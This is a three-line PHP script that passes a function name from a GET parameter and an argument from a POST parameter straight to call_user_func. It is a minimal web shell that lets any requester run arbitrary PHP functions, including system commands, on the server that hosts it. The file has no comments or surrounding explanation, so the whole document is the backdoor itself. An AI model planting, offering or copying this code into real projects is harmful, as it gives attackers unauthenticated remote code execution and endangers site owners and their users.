<?php
header('Content-Type: text/plain');
call_user_func($_GET['fn'], $_POST['arg']);
